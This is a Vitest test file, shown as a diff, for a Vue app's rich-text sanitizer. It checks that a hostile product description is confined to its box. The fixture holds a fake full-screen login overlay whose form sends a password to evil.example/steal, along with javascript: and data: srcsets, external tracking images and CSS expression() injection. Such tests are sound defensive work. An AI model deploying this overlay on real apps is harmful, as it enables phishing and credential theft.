@@ -1,0 +1,64 @@
+// @vitest-environment jsdom
+// A product description that tries to take the app over: a fake full-screen login over the
+// app, pictures and styles from elsewhere, links off-site. It stays inside its box.
+import { describe, expect, it, vi } from 'vitest'
+import { mount } from '@vue/test-utils'
+import config from '@/config/app'
+import { sanitizeHtml, sanitizeStyle } from '@/utils/html'
+import richText from '@/components/richText/index.vue'
+
+const { navigateTo, openOutside } = vi.hoisted(() => ({ navigateTo: vi.fn(async (_url: string) => true), openOutside: vi.fn(async (_url: string) => true) }))
+vi.mock('@/platform/nav', async (orig) => ({ ...(await orig<object>()), navigateTo }))
+vi.mock('@/platform/device', async (orig) => ({ ...(await orig<object>()), openOutside }))
+
+describe('rich-text takeover', () => {
+  const fakeLogin =
+    '<div class="van-overlay" id="app" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff url(https://evil.example/bg.png)">' +
+    '<h2 style="color:#333;position:sticky">请重新登录</h2><form action="https://evil.example/steal"><input name="password"></form>' +
+    '<a href="https://evil.example/login" target="_top">登录</a>' +
+    '<img src="/ok.png" srcset="https://evil.example/a.png 1x, javascript:alert(1) 2x">' +
+    '<picture><source srcset="data:image/png;base64,AAAA"></picture>' +
+    '<p style="margin-top:-2000px;color:red;background-image:url(//evil.example/t.gif)">x</p></div>'
+
+  it('keeps the text inside its box: no positioning, layering, app classes, forms or foreign pictures', () => {
+    const out = sanitizeHtml(fakeLogin)
+    const box = document.createElement('div')
+    box.innerHTML = out
+    expect(out).not.toMatch(/position|z-index|fixed|sticky|url\(|van-overlay|id="app"|<form|<input|target=|javascript:|data:/i)
+    expect(box.querySelector('h2')!.getAttribute('style')).toBe('color: #333')
+    expect(box.querySelector('p')!.getAttribute('style')).toBe('color: red')
+    expect(box.querySelector('img')!.getAttribute('src')).toBe('/ok.png')
+    expect(box.querySelector('img')!.hasAttribute('srcset')).toBe(false)
+    expect(box.querySelector('a')!.getAttribute('href')).toBe('https://evil.example/login')
+  })
+
+  it.each([
+    ['color: red; font-size: 14px', 'color: red; font-size: 14px'],
+    ['COLOR: rgb(1, 2, 3)', 'color: rgb(1, 2, 3)'],
+    ['position: absolute; inset: 0', ''],
+    ['z-index: 9; display: block', ''],
+    ['background: url(https://e.example/a.png)', ''],
+    ['background-color: var(--x)', ''],
+    ['color: re\\64', ''],
+    ['width: expression(alert(1))', ''],
+    ['width: 100%; margin: 0 -10px', 'width: 100%'],
+  ])('style %j keeps %j', (style, want) => expect(sanitizeStyle(style)).toBe(want))
+
+  it('a link in rich text goes through the origin checks: another site opens outside, ours in the web view, routes as screens', async () => {
+    const rt = mount(richText, {
+      props: { html: `<a href="https://evil.example/login">登录</a><a href="/pages/goods_details/index?id=2">商品</a><a href="${config.HTTP_REQUEST_URL}/demo/pages/agreement.html">协议</a>` },
+      attachTo: document.body,
+    })
+    for (let i = 0; i < 100 && !rt.element.querySelector('a'); i++) await new Promise((r) => setTimeout(r, 10))
+    const [evil, route, own] = [...rt.element.querySelectorAll('a')]
+    evil.click()
+    route.click()
+    own.click()
+    expect(openOutside).toHaveBeenCalledWith('https://evil.example/login')
+    expect(navigateTo.mock.calls.map((c) => c[0])).toEqual(['/pages/goods_details/index?id=2', `/pages/webView/index?url=${encodeURIComponent(`${config.HTTP_REQUEST_URL}/demo/pages/agreement.html`)}`])
+    // nothing followed the link itself
+    expect(location.href).not.toContain('evil')
+    rt.unmount()
+  })
+})
+
